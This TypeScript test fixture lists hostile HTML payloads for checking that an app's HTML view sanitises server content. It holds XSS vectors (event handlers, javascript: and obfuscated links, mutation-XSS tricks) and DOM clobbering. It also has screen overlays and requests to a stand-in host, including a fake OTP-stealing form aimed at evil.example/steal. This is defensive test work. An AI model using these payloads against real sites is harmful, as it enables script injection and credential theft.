/**
 * Hostile server HTML and links, each rendered by the HTML view in Chromium (hostile_html.spec.ts).
 * Payloads that would run code set `window.__ran`; "evil.example" stands for any outside host.
 * `launches` lists what the link handler should hand to the launcher when every link is tapped.
 */
export interface HostilePayload {
  /**
   * Doubles as the React key and the `data-case` attribute of the section that holds the payload,
   * so it must be unique within the list. Changing one also changes the selector that finds its
   * section.
   */
  id: string;
  /**
   * Handed to the HTML view unchanged. Some entries leave tags open or put a closing tag inside an
   * attribute on purpose, because the way the parser repairs them is the case itself; tidying the
   * markup would remove it.
   */
  html: string;
  /**
   * Left out where no launch is expected, as for `service-code-tel` and `long-tel`. Entries hold
   * the full address with its scheme, which can differ from the href: `plain-phone` links to
   * `9800000000` but lists `tel:9800000000`.
   */
  launches?: string[];
}

/**
 * Holds no quotes, spaces or angle brackets, so the same text fits a script body, a `javascript:`
 * address and quoted or unquoted attributes. In `iframe-srcdoc` it becomes
 * `parent.window.__ran=1`, which sets the flag on the embedding page instead of inside the frame.
 */
const ran = 'window.__ran=1';
const evil = 'http://evil.example';
/**
 * The leading slash resolves it against the page's own origin. In `srcset` and `picture-source`
 * this leaves the candidate addresses as the only outside ones, so a request to the outside host
 * there can't come from the plain `src`.
 */
const picture = '/assets/images/intro_1.png';

/**
 * All entries are rendered together on one page in this order, so they share `window.__ran`, and
 * one that gets through can disturb the rest: the `style-tag` rule would fix the position of every
 * element. Some cases depend on decoding. In `javascript-tab-link`, `&#09;` becomes a tab, which
 * URL parsing drops, leaving `javascript:`. In `malformed-tel`, `%E0%A4%A` ends in half an escape,
 * so `decodeURIComponent` would throw on it.
 */
export const hostilePayloads: HostilePayload[] = [
  { id: 'script', html: `<p>Terms</p><script>${ran}</script>` },
  { id: 'img-onerror', html: `<img src="x" onerror="${ran}">` },
  { id: 'svg-onload', html: `<svg onload="${ran}"><circle r="40"/></svg>` },
  {
    id: 'svg-link',
    html: `<svg><a xlink:href="javascript:${ran}"><rect width="300" height="100"/></a></svg>`,
  },
  { id: 'javascript-link', html: `<a href="javascript:${ran}">tap</a>` },
  { id: 'javascript-tab-link', html: `<a href="java&#09;script:${ran}">tap</a>` },
  { id: 'data-link', html: `<a href="data:text/html,<script>${ran}</script>">tap</a>` },
  { id: 'vbscript-link', html: '<a href="vbscript:msgbox(1)">tap</a>' },
  { id: 'details-ontoggle', html: `<details open ontoggle="${ran}"><summary>x</summary>y</details>` },
  { id: 'input-autofocus', html: `<input autofocus onfocus="${ran}">` },
  { id: 'mxss-noscript', html: `<noscript><p title="</noscript><img src=x onerror=${ran}>">` },
  { id: 'mxss-math', html: `<math><mtext><table><mglyph><style><img src=x onerror=${ran}>` },
  { id: 'iframe', html: `<iframe src="${evil}/frame" width="390" height="844"></iframe>` },
  { id: 'iframe-srcdoc', html: `<iframe srcdoc="<script>parent.${ran}</script>"></iframe>` },
  { id: 'object-embed', html: `<object data="${evil}/o.swf"></object><embed src="${evil}/e.swf">` },
  { id: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=${evil}/refresh">` },
  { id: 'base-href', html: `<base href="${evil}/"><a href="page">relative</a>` },
  {
    id: 'image-map',
    html: `<img usemap="#m" src="${picture}" alt="map"><map name="m"><area shape="rect" coords="0,0,390,844" href="${evil}/area"></map>`,
  },
  {
    id: 'fixed-overlay',
    html: `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><a href="${evil}/overlay" style="display:block;width:100%;height:100%">Continue</a></div>`,
    launches: [`${evil}/overlay`],
  },
  {
    // An app class that lays an element over the whole screen.
    id: 'class-positioning',
    html: '<div class="ion-page" style="z-index:99999"><a class="ion-page" href="#x">Continue</a></div>',
  },
  { id: 'dialog-open', html: '<dialog open style="inset:0;width:100vw;height:100vh">Log in again</dialog>' },
  { id: 'popover', html: '<div popover id="p">Covering</div><button popovertarget="p">open</button>' },
  { id: 'form', html: `<form action="${evil}/steal"><input name="otp"><button>Verify</button></form>` },
  { id: 'outside-img', html: `<img src="${evil}/pixel.png" alt="">` },
  { id: 'protocol-relative-img', html: '<img src="//evil.example/pixel.png">' },
  { id: 'srcset', html: `<img src="${picture}" srcset="${evil}/big.png 2x, ${evil}/big.png 390w">` },
  { id: 'picture-source', html: `<picture><source srcset="${evil}/s.png"><img src="${picture}"></picture>` },
  { id: 'css-url', html: `<div style="background:url(${evil}/bg.png);height:40px">x</div>` },
  {
    id: 'style-tag',
    html: `<style>body{background:url(${evil}/s.png)} *{position:fixed}</style><p>styled</p>`,
  },
  { id: 'style-import', html: `<style>@import "${evil}/i.css";</style>` },
  { id: 'link-stylesheet', html: `<link rel="stylesheet" href="${evil}/s.css"><p>x</p>` },
  {
    id: 'table-background',
    html: `<table background="${evil}/t.png"><tr><td background="${evil}/td.png">x</td></tr></table>`,
  },
  {
    id: 'video-poster',
    html: `<video poster="${evil}/p.png" src="${evil}/v.mp4"></video><audio src="${evil}/a.mp3" autoplay></audio>`,
  },
  {
    id: 'data-svg-img',
    html: `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${ran}'/>">`,
  },
  {
    id: 'dom-clobbering',
    html: '<img name="getElementById" src="x"><form id="location"></form><a id="defaultView">x</a>',
  },
  {
    id: 'ping-link',
    html: `<a href="${evil}/page" ping="${evil}/ping">Outside page</a>`,
    launches: [`${evil}/page`],
  },
  { id: 'target-top', html: `<a href="/elsewhere" target="_top">Elsewhere</a>` },
  { id: 'hash-link', html: '<a href="#top">Top</a>' },
  { id: 'malformed-tel', html: '<a href="tel:%E0%A4%A">Call</a>' },
  { id: 'service-code-tel', html: '<a href="tel:*#06#">Call</a>' },
  { id: 'long-tel', html: `<a href="tel:${'9'.repeat(5000)}">Call</a>` },
  { id: 'malformed-http', html: '<a href="http://%zz">Broken</a>' },
  {
    id: 'mailto',
    html: '<a href="mailto:help@dwellio.in">Mail us</a>',
    launches: ['mailto:help@dwellio.in'],
  },
  { id: 'sms', html: '<a href="sms:+919800000000">Text us</a>', launches: ['sms:+919800000000'] },
  { id: 'plain-phone', html: '<a href="9800000000">Call us</a>', launches: ['tel:9800000000'] },
  {
    id: 'huge-picture',
    html: `<img src="${picture}" width="5000" height="5000" style="width:5000px;height:5000px">`,
  },
];
